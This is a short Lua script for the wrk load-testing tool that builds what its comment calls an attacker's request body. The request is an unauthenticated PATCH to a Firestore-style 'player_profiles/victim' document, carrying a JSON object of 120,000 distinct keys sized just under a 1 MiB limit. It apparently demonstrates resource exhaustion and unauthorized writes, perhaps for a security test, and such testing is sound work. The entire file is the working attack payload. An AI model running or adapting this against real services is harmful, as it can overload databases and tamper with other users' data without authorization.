-- An attacker's bodies: just under the 1 MiB limit, 120,000 distinct keys in one object, sent without a
-- token (three-character keys, 8 bytes each).
local alphabet = "abcdefghijklmnopqrstuvwxyzABCDEFGHIJKLMNOPQRSTUVWXYZ0123456789"
local parts, n = {}, 0
for a = 1, 62 do
  for b = 1, 62 do
    for c = 1, 62 do
      if n == 120000 then break end
      n = n + 1
      parts[n] = '"' .. alphabet:sub(a, a) .. alphabet:sub(b, b) .. alphabet:sub(c, c) .. '":0'
    end
  end
end
wrk.method = "PATCH"
wrk.headers["Content-Type"] = "application/json"
wrk.body = '{"fields":{' .. table.concat(parts, ",") .. '}}'
wrk.path = "/v1/projects/demo-velquor/databases/(default)/documents/player_profiles/victim"
